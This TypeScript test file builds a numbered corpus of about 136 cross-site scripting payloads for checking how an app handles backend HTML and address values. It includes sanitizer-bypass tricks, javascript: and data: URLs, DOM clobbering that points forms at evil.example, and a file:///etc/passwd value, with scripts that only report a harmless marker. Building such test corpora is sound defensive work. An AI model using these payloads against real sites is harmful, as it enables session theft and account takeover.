/**
 * Hostile content for every place the app shows backend HTML or puts a backend value into an
 * address. Every payload that runs script reports itself with `hit(n)`: a message to the top window
 * (which reaches it from any origin, a sandboxed frame or a data: document included), counted by the
 * journey. `n` is the payload's number, so a report names the payload that got through.
 */
export interface Payload {
  /**
   * Equals the number inside the message that the payload's script posts, so a run reported as
   * 'xss:11' leads straight back to the entry with id 11. It comes from the entry's position in
   * the tables, not from its content: adding a maker shifts the ids of those behind it in the same
   * table.
   */
  id: number
  /**
   * Carries the heading of the table group the text came from, such as 'SVG' for ids 61 to 73, or
   * 'address' for the whole of the second list. It labels a payload for a reader and plays no part
   * in the numbering.
   */
  family: string
  /**
   * Holds the finished payload with its own number already written in. The quotes, control
   * characters and entities are part of the test, so it has to be passed on unescaped: in `x"
   * onerror="...` the raw double quote is what would end the attribute around it.
   */
  text: string
}

/** The script a payload runs: tells the top window it ran. */
export const hit = (n: number) => `top.postMessage('xss:${n}','*')`

/**
 * Encodes the UTF-8 bytes of the text with Node's Buffer, so it runs where the corpus is built and
 * not in the page. Makers call it after the script has been put in, which leaves neither the tag
 * nor the number readable in the payload: the opening script tag alone becomes PHNjcmlwdD4=. The
 * browser has to decode the data: address before any markup appears.
 */
const b64 = (text: string) => Buffer.from(text).toString('base64')

/**
 * Builds one payload around the script it is handed. The script from `hit` holds single quotes and
 * no double quotes, so it fits unchanged into a double-quoted attribute; makers that place it in
 * an unquoted attribute, or in a single-quoted one inside another tag's title, turn its quotes
 * into entities first. One maker reads the number back out of the script with /xss:(\d+)/, so the
 * form of the message in `hit` must keep those digits. A maker may also take no parameters, and
 * its payload then reports no run.
 */
type Maker = (js: string, n: number) => string

/** Payloads for HTML that the app renders. */
const HTML: Array<[string, Maker[]]> = [
  [
    'script tag',
    [
      (js) => `<script>${js}</script>`,
      (js) => `<SCRIPT>${js}</SCRIPT>`,
      (js) => `<script type="module">${js}</script>`,
      (js) => `<script src="data:text/javascript,${encodeURIComponent(js)}"></script>`,
      (js) => `<scr<script>ipt>${js}</scr</script>ipt>`,
      (js) => `<script\x0d\x0a>${js}</script>`,
      (js) => `<<script>${js}//<</script>`,
      (js) => `<script/x>${js}</script>`,
      (js) => `<p>题目</p><script>${js}</script><p>选项</p>`,
      (js) => `<script>/*</script><script>*/${js}</script>`,
    ],
  ],
  [
    'event handler',
    [
      (js) => `<img src=x onerror="${js}">`,
      (js) => `<img src="x" onerror=${js.replace(/'/g, '&#39;')}>`,
      (js) => `<IMG SRC=x OnErRoR="${js}">`,
      (js) => `<img src=x:alert(1) onerror="${js}"/>`,
      (js) => `<body onload="${js}">`,
      (js) => `<div onmouseover="${js}" style="width:100%;height:40px">悬停</div>`,
      (js) => `<div onclick="${js}">点我</div>`,
      (js) => `<input autofocus onfocus="${js}">`,
      (js) => `<details open ontoggle="${js}">x</details>`,
      (js) => `<video src=x onerror="${js}"></video>`,
      (js) => `<audio src=x onerror="${js}"></audio>`,
      (js) => `<marquee onstart="${js}">x</marquee>`,
      (js) => `<select autofocus onfocus="${js}"></select>`,
      (js) => `<textarea autofocus onfocus="${js}"></textarea>`,
      (js) => `<keygen autofocus onfocus="${js}">`,
      (js) => `<img src=x onerror\x0b="${js}">`,
      (js) => `<img/src=x/onerror="${js}">`,
      (js) => `<a onmouseenter="${js}">链接</a>`,
      (js) => `<div style="animation-name:spin" onanimationstart="${js}">x</div>`,
      (js) => `<p onpointerover="${js}">x</p>`,
      (js) => `<img src=x onerror="&#x74;&#x6f;&#x70;.postMessage('xss:'+${js.match(/xss:(\d+)/)![1]},'*')">`,
      (js) => `<body onpageshow="${js}">`,
      (js) => `<img src="/favicon.svg" onload="${js}">`,
    ],
  ],
  [
    'script address',
    [
      (js) => `<a href="javascript:${js}">链接</a>`,
      (js) => `<a href="JaVaScRiPt:${js}">链接</a>`,
      (js) => `<a href=" javascript:${js}">链接</a>`,
      (js) => `<a href="java&#x09;script:${js}">链接</a>`,
      (js) => `<a href="&#106;avascript:${js}">链接</a>`,
      (js) => `<a href="javascript&colon;${js}">链接</a>`,
      (js) => `<a href="\x01javascript:${js}">链接</a>`,
      (js) => `<a href="vbscript:msgbox(1)">链接</a><a href="javascript:${js}">二</a>`,
      (js) => `<iframe src="javascript:${js}"></iframe>`,
      (js) => `<form action="javascript:${js}"><button>提交</button></form>`,
      (js) => `<button formaction="javascript:${js}">提交</button>`,
      (js) => `<object data="javascript:${js}"></object>`,
      (js) => `<embed src="javascript:${js}">`,
      (js) => `<area href="javascript:${js}">`,
      (js) => `<base href="javascript:${js}//"><a href="/x">x</a>`,
      (js) => `<img src=x srcset="javascript:${js}">`,
      (js) => `<a href="javascript:void(0)" onclick="${js}">链接</a>`,
      (js) => `<isindex action="javascript:${js}" type=image>`,
      (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`,
    ],
  ],
  [
    'data address',
    [
      (js) => `<a href="data:text/html,<script>${js}</script>">链接</a>`,
      (js) => `<iframe src="data:text/html,<script>${js}</script>"></iframe>`,
      (js) => `<iframe src="data:text/html;base64,${b64(`<script>${js}</script>`)}"></iframe>`,
      (js) => `<object data="data:text/html,<script>${js}</script>"></object>`,
      (js) => `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`)}">`,
      (js) => `<img src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`)}">`,
      (js) => `<script src="data:,${encodeURIComponent(js)}"></script>`,
      (js) => `<link rel="import" href="data:text/html,<script>${js}</script>">`,
    ],
  ],
  [
    'SVG',
    [
      (js) => `<svg onload="${js}"></svg>`,
      (js) => `<svg><script>${js}</script></svg>`,
      (js) => `<svg><script href="data:,${encodeURIComponent(js)}"/></svg>`,
      (js) => `<svg><a xlink:href="javascript:${js}"><text x="20" y="20">点我</text></a></svg>`,
      (js) => `<svg><animate onbegin="${js}" attributeName="x" dur="1s"/></svg>`,
      (js) => `<svg><set attributeName="onmouseover" to="${js}"/></svg>`,
      (js) => `<svg><animate attributeName="href" values="javascript:${js}"/><a><text y="20">x</text></a></svg>`,
      (js) => `<svg><foreignObject><img src=x onerror="${js}"></foreignObject></svg>`,
      (js) => `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${js}"/></svg>`)}#x"/></svg>`,
      (js) => `<svg><image href="x" onerror="${js}"/></svg>`,
      (js) => `<svg><style><img src=x onerror="${js}"></style></svg>`,
      (js) => `<svg><title><img src=x onerror="${js}"></title></svg>`,
      (js) => `<svg><desc><![CDATA[</desc><script>${js}</script>]]></svg>`,
    ],
  ],
  [
    'MathML',
    [
      (js) => `<math><mtext><table><mglyph><style><img src=x onerror="${js}">`,
      (js) => `<math href="javascript:${js}"><mi>x</mi></math>`,
      (js) => `<math><maction actiontype="statusline" xlink:href="javascript:${js}">x</maction></math>`,
      (js) => `<math><mi xlink:href="data:x,<script>${js}</script>">x</mi></math>`,
      (js) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${js}"></annotation-xml></math>`,
      (js) => `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror='${js.replace(/'/g, '&quot;')}'>">`,
    ],
  ],
  [
    'mutation',
    [
      (js) => `<noscript><p title="</noscript><img src=x onerror=${js.replace(/'/g, '&#39;')}>"></noscript>`,
      (js) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${js}">`,
      (js) => `<svg></p><style><a id="</style><img src=x onerror=${js.replace(/'/g, '&#39;')}>">`,
      (js) => `<listing>&lt;img src=x onerror="${js}"&gt;</listing>`,
      (js) => `<xmp><img src=x onerror="${js}"></xmp>`,
      (js) => `<noembed><img title="</noembed><img src=x onerror='${js.replace(/'/g, '&quot;')}'>"></noembed>`,
      (js) => `<noframes><img title="</noframes><img src=x onerror='${js.replace(/'/g, '&quot;')}'>"></noframes>`,
      (js) => `<iframe><img title="</iframe><img src=x onerror='${js.replace(/'/g, '&quot;')}'>"></iframe>`,
      (js) => `<textarea><img title="</textarea><img src=x onerror='${js.replace(/'/g, '&quot;')}'>"></textarea>`,
      (js) => `<title><img title="</title><img src=x onerror='${js.replace(/'/g, '&quot;')}'>"></title>`,
      (js) => `<style><img title="</style><img src=x onerror='${js.replace(/'/g, '&quot;')}'>"></style>`,
      (js) => `<a href="&#x6a;avascript:${js}">x</a><!--<img src="--><img src=x onerror="${js}">`,
      (js) => `<!--<img src="--><img src=x onerror="${js}"//">`,
      (js) => `<table><td><svg><p><style><img src=x onerror="${js}">`,
    ],
  ],
  [
    'CSS',
    [
      (js) => `<div style="background:url('javascript:${js}')">x</div>`,
      (js) => `<div style="behavior:url(x.htc);-moz-binding:url(x.xml#x)" onmouseover="${js}">x</div>`,
      (js) => `<style>@import 'javascript:${js}';</style>`,
      (js) => `<style>*{background:url("javascript:${js}")}</style>`,
      (js) => `<div style="width:expression(${js})">x</div>`,
      (js) => `<link rel="stylesheet" href="javascript:${js}">`,
      (js) => `<style>@keyframes k{}</style><div style="animation:k 1ms" onanimationend="${js}">x</div>`,
      (js) => `<p style="x:\\65 xpression(${js})">x</p>`,
    ],
  ],
  [
    'srcdoc',
    [
      (js) => `<iframe srcdoc="<script>${js}</script>"></iframe>`,
      (js) => `<iframe srcdoc="&lt;img src=x onerror=&quot;${js}&quot;&gt;"></iframe>`,
      (js) => `<iframe srcdoc="<svg onload=&quot;${js}&quot;>"></iframe>`,
      (js) => `<frameset><frame src="javascript:${js}"></frameset>`,
    ],
  ],
  [
    'template and noscript',
    [
      (js) => `<template><script>${js}</script></template><div id="t"></div>`,
      (js) => `<template><img src=x onerror="${js}"></template>`,
      (js) => `<noscript><img src=x onerror="${js}"></noscript>`,
      (js) => `<div>{{constructor.constructor("${js.replace(/"/g, '\\"')}")()}}</div>`,
      (js) => `<div v-html="'<img src=x onerror=${js}>'"></div>`,
      (js) => `<div id="app" v-on:click="${js}">x</div>`,
      (js) => `<template shadowrootmode="open"><img src=x onerror="${js}"></template>`,
    ],
  ],
  [
    'DOM clobbering',
    [
      () => `<img name="getElementById"><img name="querySelector"><form name="cookie"></form>`,
      () => `<a id="__proto__"></a><a id="defaultView"></a><img name="body">`,
      () => `<form id="location" action="https://evil.example/"></form><img name="createElement">`,
      () => `<a id="CONFIG" name="baseUrl" href="https://evil.example/"></a><a id="CONFIG" name="CONFIG"></a>`,
      (js) => `<form name="forms"><input name="attributes"></form><img src=x name="x" onerror="${js}">`,
      () => `<embed name="documentElement"><object name="head"></object>`,
      () => `<img name="currentScript" src="x"><img id="activeElement">`,
    ],
  ],
]

/** Values a backend can put where the app expects a picture or page address. */
const ADDRESSES: Maker[] = [
  (js) => `javascript:${js}`,
  (js) => `JavaScript:${js}`,
  (js) => ` javascript:${js}`,
  (js) => `\tjavascript:${js}`,
  (js) => `java\nscript:${js}`,
  (js) => `\x01javascript:${js}`,
  (js) => `javascript://%0a${encodeURIComponent(js)}`,
  (js) => `data:text/html,<script>${js}</script>`,
  (js) => `data:text/html;base64,${b64(`<script>${js}</script>`)}`,
  (js) => `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`,
  (js) => `data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg"><script>${js}</script></svg>`)}`,
  (js) => `x" onerror="${js}`,
  (js) => `x' onerror='${js}`,
  (js) => `"><img src=x onerror="${js}">`,
  () => 'vbscript:msgbox(1)',
  (js) => `blob:javascript:${js}`,
  () => 'file:///etc/passwd',
]

/**
 * Flattens the grouped makers into one list, numbers them from `first` and calls each maker once.
 * The result keeps table order, so the entry at index i has the id first + i. An empty family adds
 * nothing and uses up no number.
 */
function numbered(families: Array<[string, Maker[]]>, first: number): Payload[] {
  // Stands outside both callbacks so that the count runs on from one family to the next. Ten
  // script tag payloads take 1 to 10 and the event handlers go on at 11; a counter started per
  // family would give several payloads the same id, and a reported run could no longer be traced
  // to one of them.
  let id = first
  // The inner map yields one array per family and flatMap joins these into a single list. Both
  // call their callbacks synchronously and in order, which the shared counter relies on for rising
  // ids without gaps.
  return families.flatMap(([family, makers]) =>
    makers.map((make) => {
      // Takes the number once, before the increment, because the next line needs the same value
      // three times. Reading or raising `id` again there would let the stored id and the reported
      // number drift apart.
      const n = id++
      // For n = 1 the script is top.postMessage('xss:1','*') and the first maker wraps it in a
      // plain script element. The object keeps the same 1 as its id, which is the whole link
      // between a message seen in the page and its payload.
      return { id: n, family, text: make(hit(n), n) }
    }),
  )
}

/**
 * Built once when the module loads, so `hit`, `b64` and the table have to be initialised above
 * this line. The table gives ids 1 to 119. Of the DOM clobbering entries, 113 to 119, just 117
 * carries a script; the others show their effect through the `clobbered` list that `exercise`
 * fills, not through counted runs.
 */
export const HTML_PAYLOADS: Payload[] = numbered(HTML, 1)
/**
 * Wraps the flat list in a single family so that `numbered` serves both tables. Starting at 1001
 * keeps these ids, 1001 to 1017, apart from the HTML ones as long as that table stays below 1001
 * entries. Ids 1003 to 1006 put a space, a tab, a line break or a control character before or
 * inside the scheme, and 1012 to 1014 try to leave the attribute they are written into. Ids 1015
 * and 1017 contain no script from `hit`, so a count of runs says nothing about them.
 */
export const ADDRESS_PAYLOADS: Payload[] = numbered([['address', ADDRESSES]], 1001)
